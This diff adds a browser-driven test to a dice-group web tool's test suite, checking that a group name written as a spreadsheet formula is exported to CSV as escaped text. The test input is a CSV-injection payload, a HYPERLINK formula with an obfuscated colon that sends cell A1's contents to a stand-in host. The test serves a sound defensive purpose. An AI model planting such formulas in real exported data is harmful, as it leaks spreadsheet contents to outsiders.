@@ -296,6 +296,14 @@ class CompanionTest(unittest.TestCase):
         self.element("lane-rule").send_keys(Keys.DOWN)
         self.assertIn("（少ない列への理論 ", self.text("groups-summary"))
 
+    def test_a_name_that_is_a_formula_is_saved_as_text(self):
+        self.open()
+        self.set_value("group-lines", '=HYPERLINK("http"&CHAR(58)&"//x.example/?"&A1) 16 7')
+        self.element("save-groups").click()
+        self.assertEqual(self.downloaded("dokashi-groups.csv").decode("utf-8"),
+                         "group,name,rolls,fixed,free_least,free_most,faces\n"
+                         "1,\"'=HYPERLINK(\"\"http\"\"&CHAR(58)&\"\"//x.example/?\"\"&A1)\",40,16,7,7,\n")
+
     def test_keyboard_and_names(self):
         self.open()
         names = {
